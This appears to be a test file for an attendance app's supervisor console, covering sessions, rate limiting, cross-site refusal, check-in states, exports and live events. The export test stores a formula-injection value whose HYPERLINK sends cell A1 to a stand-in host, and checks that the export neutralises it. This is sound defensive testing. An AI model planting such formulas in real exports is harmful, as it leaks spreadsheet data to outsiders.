/*
 * Tests the console from sign-in to its static pages: sessions, refusal of requests from other
 * sites, the board, check-in details and photos, exceptions, exports, live events, the import and
 * the TLS cookie. Each test builds its own app. Those that need exact states use acme, which
 * imports the ACME fixture, signs a supervisor in and returns a clock the test can move and a
 * function that writes check-ins straight to the store. The others work on the demo data. Most
 * requests are injected; the event stream and the TLS cookie need a listening server.
 */
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import https from 'node:https';
import path from 'node:path';
import { test, type TestContext } from 'node:test';
import ExcelJS from 'exceljs';
import type { FastifyInstance } from 'fastify';
import {
  boardAppointments,
  type BoardAnswer,
  type CheckinDetail,
  type ExceptionsAnswer,
} from '../../shared/console-api';
import { importData } from '../src/import/importer';
import { selfSignedCertificate } from '../src/lib/self-signed';
import type { NewCheckin } from '../src/repositories/checkins';
import { ConsoleClient, consoleSignIn } from './console-helpers';
import { build, checkinBody, DEMO, Gateway, pendingToday, tempDir, TINY_JPEG, today, sqliteRepos } from './helpers';

/**
 * The day that acme's clock starts on. Appointment 6 lies one day earlier, so that ranges of two
 * days have something to find.
 */
const DAY = '20240315';

// One installation in São Paulo's time: a station with a point, a radius and
// a selfie required, one 50 km away, one without a point.
const ACME = {
  installations: [
    {
      alias: 'ACME',
      timeZone: 'America/Sao_Paulo',
      graceMinutes: 10,
      users: [{ user: 'device', password: 'device-pass' }],
      consoleUsers: [
        { user: 'sup', password: 'sup-pass', role: 'supervisor' },
        { user: 'adm', password: 'adm-pass', role: 'administrator' },
      ],
      attendants: [
        { code: 'A1', name: 'Ana', password: '1' },
        { code: 'A2', name: 'Bia', password: '1' },
      ],
      stations: [
        { id: 'S1', name: 'Sé', requiredPhoto: '1', latitude: -23.55052, longitude: -46.633308, radiusMeters: 100 },
        { id: 'S2', name: 'Jundiaí', latitude: -23.1857, longitude: -46.8978 },
        { id: 'S3', name: 'Sem ponto' },
      ],
      appointments: [
        { idschedule: '1', attendant: 'A1', station: 'S1', date: DAY, schedule: '08:00', inout: '1' },
        { idschedule: '2', attendant: 'A1', station: 'S2', date: DAY, schedule: '08:30', inout: '2' },
        { idschedule: '3', attendant: 'A1', station: 'S3', date: DAY, schedule: '12:00', inout: '1' },
        { idschedule: '4', attendant: 'A2', station: 'S1', date: DAY, schedule: '09:00', inout: '1' },
        { idschedule: '5', attendant: 'A2', station: 'S1', date: DAY, schedule: '18:00', inout: '2' },
        { idschedule: '6', attendant: 'A2', station: 'S3', date: '20240314', schedule: '18:00', inout: '2' },
      ],
    },
  ],
};

/** A photo as the store is given it: its bytes read when the check-in is written. */
const stored = (bytes: Buffer) => ({ stored: () => ({ bytes, key: null }) });

/**
 * What acme hands to a test. Assigning a new date to clock.now moves the app's time, because the
 * app reads the property through a function at each call.
 */
interface Acme {
  app: FastifyInstance;
  clock: { now: Date };
  sup: ConsoleClient;
  record(code: string, over?: Partial<NewCheckin>): number;
}

/**
 * Options given by the test are spread after the clock and can replace it. The import comes before
 * the sign-in and the lookup of the installation, which both need ACME to exist.
 */
async function acme(t: TestContext, opts: Parameters<typeof build>[1] = {}): Promise<Acme> {
  // 12:00 in São Paulo.
  const clock = { now: new Date('2024-03-15T15:00:00Z') };
  const { app } = await build(t, { now: () => clock.now, ...opts });
  await importData(app.store, ACME);
  const signedIn = await ConsoleClient.open(app, 'ACME', 'sup', 'sup-pass');
  const installationId = sqliteRepos(app).installations.findByAlias('ACME')!.id;
  // Writes a check-in through the repositories and not over HTTP, so a test can choose the offset,
  // the position and a missing selfie freely. The defaults describe A1 standing exactly on station
  // S1 at 08:01 with a correct clock; over replaces any of them. The attendant code does not
  // follow the appointment, so a check-in for A2 would have to pass its own.
  const record = (code: string, over: Partial<NewCheckin> = {}) => {
    const a = sqliteRepos(app).appointments.findForCheckin(installationId, code)!;
    const outcome = sqliteRepos(app).checkins.record({
      appointmentId: a.id,
      installationId,
      scheduleId: code,
      attendantCode: 'A1',
      inout: a.inout,
      comments: 'ok',
      latitude: -23.55052,
      longitude: -46.633308,
      deviceDate: DAY,
      deviceTime: '08:01',
      receivedAt: clock.now.toISOString(),
      timeZone: 'America/Sao_Paulo',
      deviceOffsetSeconds: 0,
      selfie: stored(TINY_JPEG),
      images: [],
      ...over,
    });
    // A check-in the store did not take stops the test here, before a later assertion fails for a
    // less obvious reason.
    assert.ok(outcome.stored);
    return outcome.checkinId;
  };
  return { app, clock, sup: signedIn, record };
}

// The subtests share one app and therefore its failure counts. The guesses at DEMO and those at
// KIOSK use different accounts, so the first do not use up the limit of the second.
test('console sign-in: the same guess limit as the platform, counted before the hash, and a cookie scripts cannot read', async (t) => {
  const { app } = await build(t, { failureLimit: { max: 3, windowMs: 60_000 } });

  await t.test('right password: a session cookie, HttpOnly and SameSite=Strict, only for the console API', async () => {
    const res = await consoleSignIn(app, 'DEMO', 'supervisor');
    assert.equal(res.statusCode, 200);
    assert.equal(res.json().role, 'supervisor');
    assert.equal(res.json().installation.alias, 'DEMO');
    const cookie = String(res.headers['set-cookie']);
    assert.match(cookie, /HttpOnly/);
    assert.match(cookie, /SameSite=Strict/);
    assert.match(cookie, /Path=\/api\/console/);
    // The cookie is matched without Secure here because the request is plain HTTP; the last test
    // of the file covers the TLS case.
    assert.doesNotMatch(cookie, /Secure/, 'plain HTTP: a Secure cookie would never come back');
    assert.equal(res.headers['cache-control'], 'no-store');
  });

  await t.test('wrong password, unknown user, platform user: the same 401', async () => {
    for (const [alias, user, password] of [
      ['DEMO', 'supervisor', 'wrong'],
      ['DEMO', 'nobody', 'demo1234'],
      ['DEMO', 'gestor', 'demo1234'],
      ['NOWHERE', 'supervisor', 'demo1234'],
    ]) {
      const res = await consoleSignIn(app, alias, user, password, undefined, `10.0.0.${alias.length}${user.length}`);
      assert.equal(res.statusCode, 401, `${alias}/${user}`);
    }
  });

  await t.test('a burst of guesses sent at once: no more checks than the limit, then 429', async () => {
    // Eight requests start together, each from its own address, so what they share is the account.
    // With a limit of three, exactly three get 401 and five get 429. If failures were counted only
    // after the password check had finished, all eight could pass the limit before the first was
    // counted.
    const answers = await Promise.all(
      Array.from({ length: 8 }, (_, i) => consoleSignIn(app, 'KIOSK', 'admin', 'guess', undefined, `10.1.0.${i}`)),
    );
    const codes = answers.map((r) => r.statusCode).sort();
    assert.deepEqual(codes, [401, 401, 401, 429, 429, 429, 429, 429]);
    // The password left undefined takes the helper's default, and the address is new, so the block
    // can come only from the account.
    const right = await consoleSignIn(app, 'KIOSK', 'admin', undefined, undefined, '10.2.0.1');
    assert.equal(right.statusCode, 429, 'the account stays blocked for its window, right password or not');
  });
});

// Time moves only through later, so the limits of 30 idle minutes and 2 hours in all can be
// crossed exactly. The order of the steps matters, as each one builds on the time that has passed
// before it.
test('a console session: idle and absolute expiry, sign-out, and its cookie and the platform token kept apart', async (t) => {
  const clock = { now: new Date('2024-03-15T12:00:00Z') };
  const { app } = await build(t, { now: () => clock.now, consoleIdleMinutes: 30, consoleMaxHours: 2 });
  const sup = await ConsoleClient.open(app);
  const gw = await Gateway.open(app, DEMO);
  const later = (minutes: number) => (clock.now = new Date(clock.now.getTime() + minutes * 60_000));

  assert.equal((await sup.get('session')).statusCode, 200);
  await t.test('the platform token never opens the console API, nor the console cookie the platform API', async () => {
    // Each credential is valid where it belongs, since both were opened just before. The 401
    // answers therefore show that it is refused for its kind and not because it is broken.
    const bearer = await app.inject({ url: '/api/console/board', headers: { authorization: `Bearer ${gw.token}` } });
    assert.equal(bearer.statusCode, 401);
    const cookieOnGateway = await app.inject({
      url: `/api/gateway/checkings/getStationsByDay?cAttendant=000123&cDate=${today()}`,
      headers: { cookie: sup.cookie, tenantid: DEMO.tenant },
    });
    assert.equal(cookieOnGateway.statusCode, 401);
    const cookieOnPlatform = await app.inject({ url: '/api/params', headers: { cookie: sup.cookie } });
    assert.equal(cookieOnPlatform.statusCode, 401);
  });

  later(25);
  assert.equal((await sup.get('session')).statusCode, 200, 'used within the idle time');
  // This makes 50 minutes since the sign-in but 25 since the last use, so the session lives only
  // if that use moved the idle limit.
  later(25);
  assert.equal((await sup.get('board')).statusCode, 200, 'each use moves the idle limit');
  later(31);
  assert.equal((await sup.get('session')).statusCode, 401, 'idle for longer than allowed');

  const other = await ConsoleClient.open(app);
  // Four steps of 25 minutes bring the session to 100 of its 120 minutes, each step within the
  // idle limit of 30. The fifth makes 125, so that refusal is due to the absolute limit alone.
  for (let i = 0; i < 4; i++) {
    later(25);
    assert.equal((await other.get('session')).statusCode, 200);
  }
  later(25);
  assert.equal((await other.get('session')).statusCode, 401, 'past the absolute lifetime however much it was used');

  const third = await ConsoleClient.open(app);
  const out = await third.change('DELETE', 'session');
  assert.equal(out.statusCode, 200);
  assert.match(String(out.headers['set-cookie']), /Max-Age=0/);
  // The client still sends its old cookie, so the 401 shows that the session was ended on the
  // server and not merely cleared in the browser.
  assert.equal((await third.get('session')).statusCode, 401, 'signed out');
});

test('a change asked by another site is refused before it is handled', async (t) => {
  const { app } = await build(t);
  const sup = await ConsoleClient.open(app);
  // Built by hand because ConsoleClient.change adds the console header to every request, which the
  // first case has to leave out.
  const signOut = (headers: Record<string, string>) =>
    app.inject({ method: 'DELETE', url: '/api/console/session', headers: { cookie: sup.cookie, ...headers } });
  // The last three cases do carry the console header, so their refusal rests on the origin or the
  // fetch site. A sibling site counts as foreign too.
  const refused: [string, Record<string, string>][] = [
    ['without the console header', {}],
    ['from another origin', { 'x-quenby-console': '1', origin: 'https://elsewhere.example' }],
    ['from another site', { 'x-quenby-console': '1', 'sec-fetch-site': 'cross-site' }],
    ['from a sibling site', { 'x-quenby-console': '1', 'sec-fetch-site': 'same-site' }],
  ];
  for (const [name, headers] of refused) {
    assert.equal((await signOut(headers)).statusCode, 403, name);
    // The status alone would not prove that the sign-out was stopped early; the session still
    // answering does.
    assert.equal((await sup.get('session')).statusCode, 200, `${name}: still signed in`);
  }
  // The password is right and only the header is missing, so that is what is refused.
  const signIn = await consoleSignIn(app, 'DEMO', 'supervisor', 'demo1234', {});
  assert.equal(signIn.statusCode, 403, 'a sign-in form posted from elsewhere signs no one in');
  // The origin is the host that an injected request has by default, so this is the console's own
  // page asking, and the same sign-out now goes through.
  const own = await signOut({
    'x-quenby-console': '1',
    origin: 'http://localhost:80',
    'sec-fetch-site': 'same-origin',
  });
  assert.equal(own.statusCode, 200);
});

test("the board: every appointment of the day with its state, counts, attention first, in the installation's clock", async (t) => {
  const { app, clock, sup, record } = await acme(t);
  // Only A1's second appointment is done. The first, 08:00, is left without a check-in, which is
  // what makes it missed and not late.
  record('2', { deviceTime: '08:31' });
  const answer = (await sup.get('board')).json() as BoardAnswer;
  const appointments = boardAppointments(answer);
  assert.equal(answer.day, DAY, "São Paulo's day");
  assert.equal(answer.graceMinutes, 10);
  const states = Object.fromEntries(appointments.map((a) => [a.code, a.state]));
  // 12:00 in São Paulo: A1's 08:00 was passed by the 08:30 done; 12:00 is within its grace;
  // A2's 09:00 is late and 18:00 is to come.
  assert.deepEqual(states, { '1': 'missed', '2': 'done', '3': 'pending', '4': 'late', '5': 'pending' });
  assert.deepEqual(answer.counts, { late: 1, missed: 1, pending: 2, done: 1 });
  // Late comes first, then missed, pending and done. Within pending the earlier time leads: 3 at
  // 12:00 stands before 5 at 18:00.
  assert.deepEqual(
    appointments.map((a) => a.code),
    ['4', '1', '3', '5', '2'],
  );
  const done = appointments.find((a) => a.code === '2')!;
  assert.equal(done.attendant, 'A1');
  assert.equal(done.deviceTime, '08:31');
  assert.equal(done.receivedAt, clock.now.toISOString());
  // The names are Jundiaí, Sem ponto and Sé. Sé comes last because a plain comparison puts the
  // accented letter after an ordinary e.
  assert.deepEqual(
    answer.stations.map((s) => s.code),
    ['S2', 'S3', 'S1'],
    'every station, by name',
  );

  // It is now 12:11 in São Paulo, one minute after the grace of appointment 3 ran out at 12:10.
  clock.now = new Date('2024-03-15T15:11:00Z');
  const past = (await sup.get('board')).json() as BoardAnswer;
  assert.equal(
    boardAppointments(past).find((a) => a.code === '3')!.state,
    'late',
    '12:00 + 10 minutes of grace is past',
  );
  // 03:01 UTC is 00:01 in São Paulo on the 16th. Twelve hours have passed, so a new console is
  // opened instead of using the earlier session.
  clock.now = new Date('2024-03-16T03:01:00Z');
  const morning = await ConsoleClient.open(app, 'ACME', 'adm', 'adm-pass');
  const next = (await morning.get(`board?day=${DAY}`)).json() as BoardAnswer;
  // The one late, one missed and two pending appointments all end as missed, four in total, and
  // the done one keeps its state.
  assert.deepEqual(next.counts, { late: 0, missed: 4, pending: 0, done: 1 }, 'at 00:01 the day is over');
  // Without a day in the query the board follows the installation's clock and has moved to the
  // 16th. A day written with dashes is refused.
  assert.equal(((await morning.get('board')).json() as BoardAnswer).day, '20240316');
  assert.equal((await morning.get('board?day=2024-03-15')).statusCode, 400);

  const demo = await ConsoleClient.open(app);
  const theirs = (await demo.get(`board?day=${DAY}`)).json() as BoardAnswer;
  // ACME's attendants are A1 and A2, so a row leaking from there would have a code that starts
  // with A.
  assert.deepEqual(
    boardAppointments(theirs).filter((a) => a.attendant.startsWith('A')),
    [],
    "another installation's console sees none of it",
  );
  assert.ok(theirs.rows.length > 0, 'and its own');
});

test('one check-in: its times, offset, position, distance, and its photos only for its own installation', async (t) => {
  const { app, sup, record } = await acme(t);
  // One extra byte is put in after the first eleven, so this photo differs from the selfie and the
  // test can tell which of the two a URL returned.
  const photo = Buffer.concat([TINY_JPEG.subarray(0, 11), Buffer.from([7]), TINY_JPEG.subarray(11)]);
  // 800 m north of the station, with a clock six minutes ahead.
  const id = record('1', {
    latitude: -23.54333,
    deviceOffsetSeconds: 360,
    images: [stored(photo)],
    comments: 'Portão',
  });

  const detail = (await sup.get(`checkins/${id}`)).json() as CheckinDetail;
  assert.equal(detail.appointment.code, '1');
  assert.equal(detail.attendant.name, 'Ana');
  assert.equal(detail.comment, 'Portão');
  assert.equal(detail.clockOff, true);
  // The latitudes differ by 0.00719 degrees; at about 111.2 km a degree that is close to 800 m.
  // The tolerance of 5 m leaves room for the earth radius used in the calculation. The station's
  // radius is 100 m, hence outsideRadius.
  assert.ok(Math.abs(detail.distanceMeters! - 800) < 5, `${detail.distanceMeters}`);
  assert.equal(detail.outsideRadius, true);
  assert.equal(detail.selfie, true);
  // Number 0 is the selfie, so further photos count from 1. With one image stored, 2 does not
  // exist and gets 404.
  assert.deepEqual(detail.photos, [1]);

  const selfie = await sup.get(`checkins/${id}/photos/0`);
  assert.equal(selfie.statusCode, 200);
  assert.equal(selfie.headers['content-type'], 'image/jpeg');
  assert.equal(selfie.headers['x-content-type-options'], 'nosniff');
  assert.equal(selfie.headers['cache-control'], 'no-store');
  assert.deepEqual(selfie.rawPayload, TINY_JPEG);
  assert.deepEqual((await sup.get(`checkins/${id}/photos/1`)).rawPayload, photo);
  assert.equal((await sup.get(`checkins/${id}/photos/2`)).statusCode, 404);

  const other = await ConsoleClient.open(app, 'DEMO');
  const device = await app.inject({
    method: 'POST',
    url: '/api/auth/signin',
    payload: { user: 'device', password: 'device-pass', alias: 'ACME' },
  });
  // A console of another installation is signed in, so it gets 404 as for a check-in that does not
  // exist. The other three have no valid console session and get 401, even the device's token,
  // which belongs to the same installation.
  const refusals: [string, Record<string, string>, number][] = [
    ['another installation', { cookie: other.cookie }, 404],
    ['no session', {}, 401],
    ["an attendant's platform session", { authorization: `Bearer ${device.json().token}` }, 401],
    ['a cookie not issued', { cookie: 'quenby_console=AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA' }, 401],
  ];
  for (const [name, headers, status] of refusals) {
    // The detail is tried as well as the photo, since the two routes must refuse alike.
    for (const url of [`checkins/${id}/photos/0`, `checkins/${id}`]) {
      const res = await app.inject({ url: `/api/console/${url}`, headers });
      assert.equal(res.statusCode, status, `${name}: ${url}`);
      assert.notEqual(res.headers['content-type'], 'image/jpeg', name);
    }
  }
});

test('exceptions: each kind found from a small fixture, with counts, and each row naming its appointment', async (t) => {
  const { sup, record } = await acme(t);
  // A1: 08:00 at the Sé without a selfie, 900 m away; at Jundiaí 20 minutes later (44 km), with a clock 10 minutes behind.
  const first = record('1', { selfie: null, latitude: -23.54244, deviceTime: '08:00' });
  // The position is exactly that of S2, which has no radius, so this check-in adds only the clock
  // and the distance travelled.
  const second = record('2', {
    latitude: -23.1857,
    longitude: -46.8978,
    deviceTime: '08:20',
    deviceOffsetSeconds: -600,
  });
  const answer = (await sup.get(`exceptions?from=20240314&to=${DAY}`)).json() as ExceptionsAnswer;
  const found = answer.rows.map((r) => `${r.kind}:${r.appointmentId ? r.day + '/' + r.schedule : ''}`);
  // Each kind occurs once. Late is A2's 09:00 today and missed is A2's 18:00 of the day before;
  // the pending ones at 12:00 and 18:00 today give no row.
  assert.deepEqual(answer.counts, {
    late: 1,
    missed: 1,
    selfieMissing: 1,
    outsideRadius: 1,
    clockOff: 1,
    tooFarApart: 1,
  });
  // Sorted here, so the order in which the answer lists its rows is not part of this check.
  assert.deepEqual(found.sort(), [
    'clockOff:20240315/08:30',
    'late:20240315/09:00',
    'missed:20240314/18:00',
    'outsideRadius:20240315/08:00',
    'selfieMissing:20240315/08:00',
    'tooFarApart:20240315/08:30',
  ]);
  // Keying by kind loses no row, because the counts above have shown one of each.
  const byKind = Object.fromEntries(answer.rows.map((r) => [r.kind, r]));
  assert.equal(byKind.selfieMissing.checkinId, first);
  // 600 seconds behind is 10 minutes, and the sign tells the direction: negative for a clock that
  // is behind.
  assert.equal(byKind.clockOff.detail, -10, 'minutes off');
  assert.equal(byKind.tooFarApart.checkinId, second);
  // The two positions are about 48 km apart. The device times differ by 20 minutes, which needs
  // some 144 km/h; allowing for the second clock being 10 minutes behind makes it 30 minutes and
  // 96 km/h. Both are above 80.
  assert.ok(byKind.tooFarApart.detail! > 80, 'km/h needed');
  // A late appointment has no check-in to point at, so its row is reached through the appointment
  // id, as the next request but one does.
  assert.equal(byKind.late.checkinId, null);
  assert.equal(byKind.missed.attendantName, 'Bia');
  assert.equal((await sup.get(`appointments/${byKind.late.appointmentId}`)).json().state, 'late');

  // Both ends count, so 1 March to 1 April is 32 days, one more than allowed.
  assert.equal((await sup.get('exceptions?from=20240301&to=20240401')).statusCode, 422, 'more than 31 days');
  assert.equal((await sup.get(`exceptions?from=${DAY}&to=20240314`)).statusCode, 422, 'inverted');
});

/**
 * Splits CSV text in one pass, one character at a time, so the exports are read back by rules
 * independent of the code that wrote them. For the input "x ""y""",2 it returns one row with the
 * fields x "y" and 2.
 */
function parseCsv(text: string): string[][] {
  // Quoted fields may hold separators, quotes (doubled) and line breaks.
  const rows: string[][] = [];
  let row: string[] = [];
  let field = '';
  let quoted = false;
  const endField = () => {
    row.push(field);
    field = '';
  };
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    // Has to be tested before the single quote below, which would otherwise close the field. The
    // second quote of the pair is skipped by moving the index on.
    if (quoted && c === '"' && text[i + 1] === '"') {
      field += '"';
      i++;
    } else if (c === '"') {
      // A lone quote opens or closes the quoted part and is not kept as text.
      quoted = !quoted;
    } else if (quoted || (c !== ',' && c !== '\n' && c !== '\r')) {
      // Inside quotes, separators and line breaks are ordinary text. Outside, a carriage return
      // matches no branch and is dropped, so CRLF ends a row once.
      field += c;
    } else if (c === ',') {
      endField();
    } else if (c === '\n') {
      endField();
      rows.push(row);
      row = [];
    }
  }
  // Text that ends without a line break still has its last row open; text that ends with one has
  // an empty row here and adds nothing.
  if (field !== '' || row.length) {
    endField();
    rows.push(row);
  }
  return rows;
}

test('exports: CSV and XLSX of check-ins and appointments, quoted and with formulas made harmless', async (t) => {
  const { sup, record } = await acme(t);
  // Holds a semicolon, quotes and a line break, so writing it without quoting or without doubling
  // the quotes would change the field or split the row.
  const comment = 'a; b "c"\nd';
  record('1', { comments: comment });
  record('2', { comments: '=HYPERLINK("http://x.example/?d="&A1,"clique")' });

  const csv = await sup.get(`exports/checkins?from=20240314&to=${DAY}&format=csv`);
  assert.equal(csv.statusCode, 200);
  assert.equal(csv.headers['content-type'], 'text/csv; charset=utf-8');
  assert.match(
    String(csv.headers['content-disposition']),
    /^attachment; filename="ACME-checkins-20240314-20240315.csv"$/,
  );
  assert.deepEqual([...csv.rawPayload.subarray(0, 3)], [0xef, 0xbb, 0xbf], 'UTF-8 with its byte-order mark');
  assert.ok(csv.body.includes('"a; b ""c""\nd"'), 'separator, quotes and line break inside one quoted field');
  // The mark is three bytes in the payload but a single character once decoded, so one character
  // is cut off.
  const rows = parseCsv(csv.body.slice(1));
  const header = rows[0];
  const column = (name: string) => header.indexOf(name);
  // A header and two check-ins: the line break within the first comment must not count as a row.
  assert.equal(rows.length, 3);
  assert.equal(rows[1][column('comment')], comment);
  // The apostrophe in front makes a spreadsheet take the cell as text instead of running the
  // formula.
  assert.equal(rows[2][column('comment')], `'=HYPERLINK("http://x.example/?d="&A1,"clique")`);
  assert.equal(rows[1][column('stationName')], 'Sé');
  // The default position of record is the station's own point, so the distance is zero and is
  // written as 0, not left blank.
  assert.equal(rows[1][column('distanceMeters')], '0');

  const apps = parseCsv((await sup.get(`exports/appointments?from=20240314&to=${DAY}&format=csv`)).body.slice(1));
  // Keyed by the first column, the appointment's code. Appointment 1 is done here, unlike on the
  // board test, because this test recorded a check-in for it.
  const states = Object.fromEntries(apps.slice(1).map((r) => [r[0], r[apps[0].indexOf('state')]]));
  assert.deepEqual(states, { '1': 'done', '2': 'done', '3': 'pending', '4': 'late', '5': 'pending', '6': 'missed' });

  const xlsx = await sup.get(`exports/checkins?from=20240314&to=${DAY}&format=xlsx`);
  assert.equal(xlsx.statusCode, 200);
  assert.equal(xlsx.headers['content-type'], 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet');
  const book = new ExcelJS.Workbook();
  await book.xlsx.load(xlsx.rawPayload as unknown as ArrayBuffer);
  const sheet = book.worksheets[0];
  // ExcelJS counts cells from 1 and leaves index 0 of values empty. That slot is cut off here, and
  // 1 is added again wherever a position found in names is used as a column.
  const names = (sheet.getRow(1).values as string[]).slice(1);
  const commentColumn = names.indexOf('comment') + 1;
  assert.equal(sheet.rowCount, 3);
  assert.equal(sheet.getRow(2).getCell(commentColumn).value, comment);
  const formula = sheet.getRow(3).getCell(commentColumn);
  assert.equal(formula.type, ExcelJS.ValueType.String, 'a text, never a formula');
  assert.equal(formula.value, `'=HYPERLINK("http://x.example/?d="&A1,"clique")`);
  assert.equal(sheet.getRow(2).getCell(names.indexOf('latitude') + 1).value, -23.55052, 'numbers stay numbers');

  // An unknown format and an unknown kind of export are both refused as bad requests.
  assert.equal((await sup.get(`exports/checkins?from=${DAY}&to=${DAY}&format=pdf`)).statusCode, 400);
  assert.equal((await sup.get(`exports/people?from=${DAY}&to=${DAY}&format=csv`)).statusCode, 400);
});

test('a check-in made in the app reaches an open console as an event, after its commit, in its installation only', async (t) => {
  const { app } = await build(t);
  // The stream stays open, so it is read over a real connection; port 0 lets the system pick a
  // free one.
  await app.listen({ port: 0, host: '127.0.0.1' });
  const port = (app.server.address() as { port: number }).port;
  const demo = await ConsoleClient.open(app);
  const kiosk = await ConsoleClient.open(app, 'KIOSK');
  // Opens an event stream and collects its text as it arrives. The promise settles as soon as the
  // response headers are in, while the body goes on.
  const listen = (cookie: string) => {
    const heard: string[] = [];
    const req = http.get({ port, host: '127.0.0.1', path: '/api/console/events', headers: { cookie } });
    const opened = new Promise<http.IncomingMessage>((resolve) => req.on('response', resolve));
    void opened.then((res) => res.on('data', (chunk: Buffer) => heard.push(chunk.toString())));
    return { heard, opened, close: () => req.destroy() };
  };
  const demoStream = listen(demo.cookie);
  const kioskStream = listen(kiosk.cookie);
  // The streams do not end by themselves, so they are cut when the test is over, whether it passed
  // or not.
  t.after(() => {
    demoStream.close();
    kioskStream.close();
  });
  const res = await demoStream.opened;
  await kioskStream.opened;
  assert.equal(res.headers['content-type'], 'text/event-stream; charset=utf-8');
  assert.equal(res.headers['cache-control'], 'no-store');
  // Headers may arrive before the app has subscribed the stream to its events. Waiting until there
  // are two listeners keeps the check-in below from being announced to nobody.
  while (app.events.listenerCount(1) + app.events.listenerCount(2) < 2) await new Promise((r) => setTimeout(r, 10));

  const gw = await Gateway.open(app, DEMO);
  const [first] = await pendingToday(gw, '000123', '000001');
  const stored = await gw.post('putCheckIn', checkinBody({ cIdSchedule: first.idschedule, cInOut: first.inout }));
  assert.equal(stored.statusCode, 200);
  // The same check-in is sent again, as a device does when it missed the answer. It gets 200 but
  // must not give a second event.
  const repeat = await gw.post('putCheckIn', checkinBody({ cIdSchedule: first.idschedule, cInOut: first.inout }));
  assert.equal(repeat.statusCode, 200);
  // Gives a wrongly sent second event, or one for the other installation, time to arrive before
  // they are counted.
  await new Promise((r) => setTimeout(r, 100));

  // Chunks need not match events, so the text is joined first and then cut at the blank line that
  // ends each event. Other events are filtered out.
  const events = demoStream.heard
    .join('')
    .split('\n\n')
    .filter((e) => e.startsWith('event: checkin'));
  assert.equal(events.length, 1, 'once, and never for a repeat that stored nothing');
  const data = JSON.parse(events[0].split('data: ')[1]);
  assert.equal(data.day, today());
  const board = (await demo.get('board')).json() as BoardAnswer;
  // The event carries ids, and the board read after it must already show that appointment as done
  // with the same check-in.
  const row = boardAppointments(board).find((a) => a.id === data.appointmentId)!;
  assert.equal(row.state, 'done');
  assert.equal(row.checkinId, data.checkinId);
  assert.equal(kioskStream.heard.join('').includes('event: checkin'), false);
});

test('the import takes station points and the grace period, and refuses half a point', async (t) => {
  const { app } = await build(t);
  const s1 = sqliteRepos(app).stations.findByCode(sqliteRepos(app).installations.findByAlias('DEMO')!.id, '000001')!;
  assert.deepEqual(
    [s1.latitude, s1.longitude, s1.radius_meters],
    [-23.55052, -46.633308, 200],
    'demo stations have points',
  );
  await importData(app.store, ACME);
  const acmeId = sqliteRepos(app).installations.findByAlias('ACME')!.id;
  assert.equal(sqliteRepos(app).installations.findById(acmeId)!.grace_minutes, 10);
  // Importing the same alias and station again with fewer fields updates them; the fields left out
  // keep their stored values.
  await importData(app.store, { installations: [{ alias: 'ACME', stations: [{ id: 'S1', name: 'Sé' }] }] });
  assert.equal(sqliteRepos(app).stations.findByCode(acmeId, 'S1')!.radius_meters, 100, 'a point left out is kept');
  assert.equal(sqliteRepos(app).installations.findById(acmeId)!.grace_minutes, 10, 'a grace left out is kept');
  // The async wrapper turns an error thrown directly by the call into a rejection, so
  // assert.rejects handles both ways of failing.
  await assert.rejects(
    async () =>
      importData(app.store, { installations: [{ alias: 'X', stations: [{ id: 'S', name: 'S', latitude: 1 }] }] }),
    /latitude and longitude go together/,
  );
  await assert.rejects(
    async () =>
      importData(app.store, {
        installations: [{ alias: 'X', consoleUsers: [{ user: 'u', password: 'p', role: 'owner' }] }],
      }),
    /"supervisor" or "administrator"/,
  );
});

test('the console is served at /console/ with its deep links, and a tile server is let into img-src only when configured', async (t) => {
  const consoleDir = tempDir(t);
  // Two small files stand for a built console: the page, and a script with a hash in its name,
  // which is what earns the long cache time checked below.
  fs.writeFileSync(path.join(consoleDir, 'index.html'), '<!doctype html><title>Console</title>');
  fs.writeFileSync(path.join(consoleDir, 'main-ABCDEFGH.js'), 'void 0;');
  const { app } = await build(t, {
    consoleDir,
    map: { tileUrl: 'https://{s}.tiles.example.org/{z}/{x}/{y}.png', attribution: '©' },
  });
  const page = await app.inject({ url: '/console/' });
  assert.equal(page.statusCode, 200);
  assert.match(page.body, /<title>Console/);
  const csp = String(page.headers['content-security-policy']);
  // The {s} of the tile address stands for changing subdomains, so it becomes a wildcard in the
  // policy, and the path is left out.
  assert.match(csp, /img-src 'self' data: blob: https:\/\/\*\.tiles\.example\.org;/);
  // The img-src part is cut out up to its semicolon, and the rest must not mention the tile host.
  assert.doesNotMatch(csp.replace(/img-src[^;]*/, ''), /tiles\.example/, 'in img-src and nowhere else');
  // A path without a file extension is a route inside the console and gets the page, while a
  // missing .js is a real 404. Answering that with the page would hand HTML to a script tag.
  assert.equal((await app.inject({ url: '/console/checkins/12' })).body, page.body, 'a deep link gets the page');
  assert.equal(
    (await app.inject({ url: '/console/main-ABCDEFGH.js' })).headers['cache-control'],
    'public, max-age=31536000, immutable',
  );
  assert.equal((await app.inject({ url: '/console/missing.js' })).statusCode, 404);
  assert.equal((await app.inject({ url: '/console' })).headers.location, '/console/');
  const sup = await ConsoleClient.open(app);
  assert.deepEqual((await sup.get('session')).json().map, {
    tileUrl: 'https://{s}.tiles.example.org/{z}/{x}/{y}.png',
    attribution: '©',
  });

  // A second app without a map setting shows the default: no tile host in the policy and a null
  // map in the session.
  const { app: plain } = await build(t);
  const api = await plain.inject({ url: '/api/console/session' });
  assert.doesNotMatch(String(api.headers['content-security-policy']), /example/);
  assert.equal((await ConsoleClient.open(plain).then((c) => c.get('session'))).json().map, null);
});

test('over TLS the console cookie is Secure as well', async (t) => {
  // The certificate is signed by itself, so the request passes it as its own ca; Node would
  // otherwise refuse the connection.
  const tls = selfSignedCertificate(tempDir(t));
  const { app } = await build(t, { https: tls });
  await app.listen({ port: 0, host: '127.0.0.1' });
  const { port } = app.server.address() as { port: number };
  const body = JSON.stringify({ alias: 'DEMO', user: 'supervisor', password: 'demo1234' });
  const cookie = await new Promise<string>((resolve, reject) => {
    const req = https.request(
      {
        host: 'localhost',
        port,
        path: '/api/console/session',
        method: 'POST',
        ca: tls.cert,
        headers: {
          'content-type': 'application/json',
          'x-quenby-console': '1',
          'content-length': Buffer.byteLength(body),
        },
      },
      (res) => {
        // The body is not needed, but it has to be drained for the response to end and free the
        // connection.
        res.resume();
        assert.equal(res.statusCode, 200);
        resolve(String(res.headers['set-cookie']));
      },
    );
    req.on('error', reject);
    req.end(body);
  });
  // The pattern is anchored at the end, so Secure is added after the attributes that the plain
  // HTTP cookie has too.
